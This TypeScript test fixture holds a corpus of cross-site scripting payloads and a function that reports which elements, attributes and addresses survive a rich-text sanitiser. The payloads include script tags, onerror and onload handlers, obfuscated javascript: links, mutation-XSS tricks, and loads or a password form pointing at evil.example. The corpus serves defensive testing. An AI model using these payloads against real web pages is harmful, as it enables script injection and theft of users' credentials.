// Markup that tries to run script, load content or restyle the console from a rich text, and
// a check of what survived a sanitiser. Shared by the sanitiser's tests, the item dialog's and
// the end-to-end test, so that every place rich text is shown or taken faces the same corpus.

/** [what it tries, the markup]. */
export const RICH_TEXT_ATTACKS: [string, string][] = [
  ['a script element', '<p>Cotton</p><script>window.__attacked = 1</script>'],
  ['a script loaded from elsewhere', '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>'],
  ['a picture with an error handler', '<img src=x onerror="window.__attacked = 1">'],
  ['event handlers on kept elements', '<p onclick="window.__attacked = 1" onmouseover="alert(2)">hover</p>'],
  [
    'a details element that toggles',
    '<details open ontoggle="window.__attacked = 1"><summary>x</summary></details>',
  ],
  ['a javascript: link', '<a href="javascript:window.__attacked = 1">open</a>'],
  ['a javascript: link in mixed case', '<a href="JaVaScRiPt:alert(1)">open</a>'],
  ['a javascript: link with entities and a tab', '<a href="&#106;ava&#x09;script:alert(1)">open</a>'],
  ['a javascript: link behind blanks', '<a href="   javascript:alert(1)">open</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">open</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">open</a>'],
  ['a frame', '<iframe src="https://evil.example/"></iframe>'],
  [
    'a frame with its own document',
    '<iframe srcdoc="&lt;script&gt;parent.__attacked = 1&lt;/script&gt;"></iframe>',
  ],
  ['a style sheet', '<style>body { display: none }</style><p>text</p>'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a style attribute', '<p style="position:fixed;inset:0;background:url(javascript:alert(1))">cover</p>'],
  [
    'a form',
    '<form action="https://evil.example/"><input name="password"><button formaction="javascript:alert(1)">Go</button></form>',
  ],
  ['SVG with a script', '<svg><script>window.__attacked = 1</script><circle r="4"/></svg>'],
  ['SVG with a load handler', '<svg onload="window.__attacked = 1"></svg>'],
  ['an SVG javascript: link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  [
    'embedded objects',
    '<object data="javascript:alert(1)"></object><embed src="https://evil.example/x.swf">',
  ],
  ['a refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['a base address', '<base href="javascript:alert(1)//"><a href="/x">x</a>'],
  ['markup hidden in math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['markup hidden in noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['a link opening a window', '<a href="https://example.com/" target="_blank">site</a>'],
];

/**
 * What of an attack survived in `markup`: elements other than plain formatting, attributes
 * other than a link's address (or an ordered list's start), addresses that are not http or
 * https. Empty when nothing did. Self-contained, so a browser page can run it as it is.
 */
export function richTextProblems(markup: string): string[] {
  const plain = new Set(
    'p br strong b em i u s strike del sub sup code pre blockquote ul ol li h1 h2 h3 h4 h5 h6 hr a'.split(
      ' ',
    ),
  );
  const template = document.createElement('template');
  template.innerHTML = markup;
  const problems: string[] = [];
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    if (!plain.has(tag)) problems.push(`element ${tag}`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      if (name === 'href' && tag === 'a') {
        if (!/^https?:/i.test(attribute.value)) problems.push(`address ${attribute.value}`);
      } else if (!(name === 'start' && tag === 'ol')) problems.push(`attribute ${name} on ${tag}`);
    }
  }
  return problems;
}
